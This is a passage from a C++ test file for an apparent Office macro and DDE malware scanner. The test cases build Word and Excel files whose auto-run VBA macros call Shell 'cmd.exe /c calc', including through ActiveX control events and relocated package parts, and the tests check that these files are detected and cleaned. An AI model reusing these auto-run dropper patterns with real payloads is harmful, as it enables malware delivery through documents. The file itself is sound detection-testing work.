    EXPECT_EQ(Scan(testing::OpenXMLTestData(doc)), kClean) << doc;
  // The shared DDE sample's first field is DDEAUTO to cmd.exe, as Word and
  // LibreOffice read its field code.
  EXPECT_EQ(Scan(testing::OpenXMLTestData("dde-test.docx")), ScanAnswer(2, "MSWord.DDEAuto.a"));
  EXPECT_EQ(Scan(testing::OpenXMLTestData("sample_with_external_link_to_doc.docx")),
            ScanAnswer(2, "MSOffice.RemoteOLELink.gen"));
}

// Each spelling in a Word macro package, its controls placed in the
// document as Word writes them (a w:control element with the control's
// name, its data in an ActiveX part): a dropper is named and cleaned (its
// project removed, so that it rescans clean), a harmless macro stays
// clean; yara, given sigtool's reading of the project, agrees.
TEST_F(DefaultOoxmlRules, DropperSpellings) {
  const std::string base = testing::OpenXMLTestData("harmless-clean.docm");
  const std::string document = testing::ReadPart(base, "word/document.xml");
  int n = 0;
  for (const testing::DropperSpelling& s : testing::DropperSpellings()) {
    SCOPED_TRACE(s.what);
    std::vector<testing::PkgMember> extra;
    std::string controls;
    if (!s.controls.empty()) {
      std::string placed;
      for (size_t k = 0; k < s.controls.size(); ++k) {
        placed += "<w:p><w:r><w:object><w:control r:id=\"rIdC" + std::to_string(k) + "\" w:name=\"" + s.controls[k] +
                  "\" w:shapeid=\"_x0000_i102" + std::to_string(k) + "\"/></w:object></w:r></w:p>";
        extra.push_back(Part("word/activeX/activeX" + std::to_string(k + 1) + ".xml",
                             testing::XmlDecl() + "<ax:ocx xmlns:ax=\"http://schemas.microsoft.com/office/2006/activeX\" "
                                                  "ax:classid=\"{6E182020-F460-11CE-9BCD-00AA00608E01}\" ax:persistence=\"persistStreamInit\"/>"));
        controls += " " + common::ToLower(s.controls[k]);
      }
      std::string doc = document;
      doc.insert(doc.find('>', doc.find("<w:body")) + 1, placed);
      extra.push_back(Part("word/document.xml", doc));
      controls += " ";
    }
    const std::string path = Docm("spelling" + std::to_string(n++) + ".docm",
                                  {{s.module, "Attribute VB_Name = \"" + s.module + "\"\r\n" + s.code}}, extra);
    EXPECT_EQ(YaraOnSigtool(path, "word/vbaProject.bin", controls), s.dropper ? "OOXML_Word_AutoRun_Dropper" : "");
    if (!s.dropper) {
      EXPECT_EQ(Scan(path), kClean);
      continue;
    }
    EXPECT_EQ(Scan(path), ScanAnswer(2, "Macro.Word.AutoRunDropper"));
    EXPECT_EQ(Scan(path, 1), ScanAnswer(2, "Macro.Word.AutoRunDropper", 2, 1)) << err_;
    EXPECT_EQ(Scan(path), kClean);
  }
}

// What Excel runs by itself in a macro workbook: sheet and workbook events,
// and the events of a control placed on a sheet (a control element with its
// name in the sheet, as Excel writes it), not those of a control the
// workbook does not hold.
TEST_F(DefaultOoxmlRules, WorkbookEventsAndControlsOnASheet) {
  std::string sheet = testing::ReadPart(ExcelWorkbook(), "xl/worksheets/sheet1.xml");
  sheet.insert(sheet.rfind("</worksheet>"), "<controls><control shapeId=\"1025\" r:id=\"rId9\" name=\"TextBox1\"/></controls>");
  const std::vector<testing::PkgMember> placed = {
      Part("xl/worksheets/sheet1.xml", sheet),
      Part("xl/activeX/activeX1.xml", testing::XmlDecl() + "<ax:ocx xmlns:ax=\"http://schemas.microsoft.com/office/2006/activeX\" "
                                                           "ax:classid=\"{8BD21D10-EC42-11CE-9E0D-00AA006002F3}\"/>")};
  const std::string shell = "  Shell \"cmd.exe /c calc\"\r\n";
  struct Case {
    const char* what;
    std::string module, code;
    bool placed;
    std::string name;
  } cases[] = {
      {"a sheet calculated", "Sheet1", "Private Sub Worksheet_Calculate()\r\n" + shell + "End Sub\r\n", false,
       "Macro.Excel.AutoRunDropper"},
      {"a workbook window activated", "ThisWorkbook", "Private Sub Workbook_WindowActivate(ByVal Wn As Window)\r\n" + shell + "End Sub\r\n",
       false, "Macro.Excel.AutoRunDropper"},
      {"a sheet activated", "ThisWorkbook", "Private Sub Workbook_SheetActivate(ByVal Sh As Object)\r\n" + shell + "End Sub\r\n", false,
       "Macro.Excel.AutoRunDropper"},
      {"a text box on the sheet changed", "Sheet1", "Private Sub TextBox1_Change()\r\n" + shell + "End Sub\r\n", true,
       "Macro.Excel.AutoRunDropper"},
      {"a text box's event without the text box", "Sheet1", "Private Sub TextBox1_Change()\r\n" + shell + "End Sub\r\n", false, ""},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const std::string name = "events" + std::to_string(n++) + ".xlsm";
    testing::WriteFile(docs_ / (name + ".vba"), vbaProject({{c.module, "Attribute VB_Name = \"" + c.module + "\"\r\n" + c.code}}));
    std::vector<testing::PkgMember> parts = {testing::PartFromFile("xl/vbaProject.bin", docs_ / (name + ".vba"))};
    if (c.placed) parts.insert(parts.end(), placed.begin(), placed.end());
    testing::BuildPackage(docs_ / name, {ExcelWorkbook(), {}, parts});
    EXPECT_EQ(Scan(docs_ / name), c.name.empty() ? kClean : ScanAnswer(2, c.name));
    EXPECT_EQ(YaraOnSigtool(docs_ / name, "xl/vbaProject.bin", c.placed ? " textbox1 " : ""),
              c.name.empty() ? "" : "OOXML_Excel_AutoRun_Dropper");
  }
}

// The Office-written macro workbook with an ActiveX Frame named cpp on its
// sheet as Excel places one: a control element beside the sheet's VML
// shape of the same id, the control's part of ActiveX properties, the
// sheet's part at `sheetPart` and the control's at `controlPart` (each one
// folder under xl/), the sheet's relationships to them; the project's Sheet1
// module holds `code`.
void placeFrame(const std::string& base, const std::string& out, const std::string& sheetPart,
                const std::string& controlPart, const std::string& code) {
  const std::string usual = "xl/worksheets/sheet1.xml";
  std::string sheet = testing::ReadPart(base, usual);
  sheet = common::ReplaceAll(sheet, "<worksheet ",
                             "<worksheet xmlns:xdr=\"http://schemas.openxmlformats.org/drawingml/2006/spreadsheetDrawing\" ");
  const std::string control = "<control shapeId=\"1025\" r:id=\"rIdX\" name=\"cpp\"";
  sheet.insert(sheet.rfind("</worksheet>"),
               "<legacyDrawing r:id=\"rIdV\"/><mc:AlternateContent><mc:Choice Requires=\"x14\"><controls>"
               "<mc:AlternateContent><mc:Choice Requires=\"x14\">" + control + "><controlPr defaultSize=\"0\" autoLine=\"0\">"
               "<anchor moveWithCells=\"1\"><from><xdr:col>1</xdr:col><xdr:colOff>0</xdr:colOff><xdr:row>1</xdr:row>"
               "<xdr:rowOff>0</xdr:rowOff></from><to><xdr:col>3</xdr:col><xdr:colOff>0</xdr:colOff><xdr:row>4</xdr:row>"
               "<xdr:rowOff>0</xdr:rowOff></to></anchor></controlPr></control></mc:Choice><mc:Fallback>" + control +
               "/></mc:Fallback></mc:AlternateContent></controls></mc:Choice><mc:Fallback><controls>" + control +
               "/></controls></mc:Fallback></mc:AlternateContent>");
  const std::string vml =
      "<xml xmlns:v=\"urn:schemas-microsoft-com:vml\" xmlns:o=\"urn:schemas-microsoft-com:office:office\" "
      "xmlns:x=\"urn:schemas-microsoft-com:office:excel\"><o:shapelayout v:ext=\"edit\"><o:idmap v:ext=\"edit\" data=\"1\"/>"
      "</o:shapelayout><v:shapetype id=\"_x0000_t201\" coordsize=\"21600,21600\" o:spt=\"201\" path=\"m,l,21600r21600,l21600,xe\">"
      "<v:path shadowok=\"f\" o:extrusionok=\"f\" strokeok=\"f\" fillok=\"f\" o:connecttype=\"rect\"/></v:shapetype>"
      "<v:shape id=\"_x0000_s1025\" type=\"#_x0000_t201\" style=\"position:absolute;margin-left:48pt;margin-top:15pt;"
      "width:96pt;height:45pt;z-index:1\" filled=\"f\" stroked=\"f\"><x:ClientData ObjectType=\"Pict\"><x:SizeWithCells/>"
      "<x:Anchor>1, 0, 1, 0, 3, 0, 4, 0</x:Anchor><x:CF>Pict</x:CF><x:AutoPict/></x:ClientData></v:shape></xml>";
  const std::string frame = testing::XmlDecl() +
                            "<ax:ocx ax:classid=\"{6E182020-F460-11CE-9BCD-00AA00608E01}\" ax:persistence=\"persistPropertyBag\" "
                            "xmlns:ax=\"http://schemas.microsoft.com/office/2006/activeX\"><ax:ocxPr ax:name=\"Caption\" "
                            "ax:value=\"Figures\"/></ax:ocx>";
  const std::string rels = RelationshipsWith(
      Rel("rId1", "http://schemas.openxmlformats.org/officeDocument/2006/relationships/printerSettings",
          "../printerSettings/printerSettings1.bin") +
      Rel("rIdV", "http://schemas.openxmlformats.org/officeDocument/2006/relationships/vmlDrawing", "../drawings/vmlDrawing1.vml") +
      Rel("rIdX", "http://schemas.openxmlformats.org/officeDocument/2006/relationships/control", "../" + controlPart.substr(3)));
  std::string types = testing::ReadPart(base, "[Content_Types].xml");
  types = common::ReplaceAll(types, "\"/" + usual + "\"", "\"/" + sheetPart + "\"");
  types = common::ReplaceAll(types, "</Types>",
                             "<Default Extension=\"vml\" ContentType=\"application/vnd.openxmlformats-officedocument.vmlDrawing\"/>" +
                                 Override("/" + controlPart, "application/vnd.ms-office.activeX+xml") + "</Types>");
  const std::string workbookRels = common::ReplaceAll(testing::ReadPart(base, "xl/_rels/workbook.xml.rels"),
                                                      "\"worksheets/sheet1.xml\"", "\"" + sheetPart.substr(3) + "\"");
  const size_t slash = sheetPart.rfind('/');
  testing::TempDir t;
  testing::WriteFile(t / "vba", vbaProject({{"Sheet1", "Attribute VB_Name = \"Sheet1\"\r\n" + code}}));
  testing::BuildPackage(out, {base,
                              {usual, "xl/worksheets/_rels/sheet1.xml.rels"},
                              {Part("[Content_Types].xml", types), Part("xl/_rels/workbook.xml.rels", workbookRels),
                               Part(sheetPart, sheet),
                               Part(sheetPart.substr(0, slash) + "/_rels" + sheetPart.substr(slash) + ".rels", rels),
                               Part("xl/drawings/vmlDrawing1.vml", vml), Part(controlPart, frame),
                               testing::PartFromFile("xl/vbaProject.bin", t / "vba")}});
}

// A package's ActiveX controls are named wherever Excel finds them: the
// sheet's control element, its sheet and its part at their usual places or
// at others the relationships and content types name (LibreOffice imports
// the control under its name from both). The Frame's Layout event starts
// the dropper; a Layout that only shows a value stays harmless.
TEST_F(DefaultOoxmlRules, ControlEventsOfAFrameWhereverItsPartsLie) {
  const std::string dropper =
      "Private Sub cpp_Layout()\r\n  Dim c As String\r\n  c = \"cmd /c \" & \"calc\"\r\n  Shell c, vbHide\r\nEnd Sub\r\n";
  const std::string usual = docs_ / "usual.xlsm", moved = docs_ / "moved.xlsm", harmless = docs_ / "harmless.xlsm";
  placeFrame(ExcelWorkbook(), usual, "xl/worksheets/sheet1.xml", "xl/activeX/activeX1.xml", dropper);
  placeFrame(ExcelWorkbook(), moved, "xl/sheets/figures.xml", "xl/embeddings/frame1.xml", dropper);
  placeFrame(ExcelWorkbook(), harmless, "xl/sheets/figures.xml", "xl/embeddings/frame1.xml",
             "Private Sub cpp_Layout()\r\n  Me.Range(\"A3\").Value = \"Shown\"\r\nEnd Sub\r\n");
  for (const std::string& path : {usual, moved}) {
    SCOPED_TRACE(path);
    EXPECT_EQ(Scan(path), ScanAnswer(2, "Macro.Excel.AutoRunDropper"));
  }
  EXPECT_EQ(Scan(harmless), kClean);

  if (!testing::HaveCommand("soffice")) GTEST_SKIP() << "LibreOffice is not installed";
  for (const std::string& flat : testing::LibreOfficeTexts({usual, moved}, "fods"))
    EXPECT_TRUE(common::Contains(flat, "<form:frame form:name=\"cpp\"")) << flat;
}

TEST_F(DefaultOoxmlRules, CleansLeaveDocumentsThatOpen) {
  const std::string doc = Docm("fix.docm", {{"NewMacros", sub("AutoOpen", "Shell \"cmd.exe /c calc\", vbHide")}});
  EXPECT_EQ(Scan(doc, 1), ScanAnswer(2, "Macro.Word.AutoRunDropper", 2, 1)) << err_;
  EXPECT_EQ(Scan(doc), kClean);
  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(doc, "txt:Text"), "This is a harmless test document."));

  const std::string book =
      Xlsm("fix.xlsm", {{"ThisWorkbook", "Private Sub Workbook_Open()\r\n  Shell \"cmd.exe /c calc\"\r\nEnd Sub\r\n"}});
  EXPECT_EQ(Scan(book, 1), ScanAnswer(2, "Macro.Excel.AutoRunDropper", 2, 1)) << err_;
  EXPECT_EQ(Scan(book), kClean);
  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(book, "csv"), "Test Calculation"));
}

}  // namespace
}  // namespace sifter
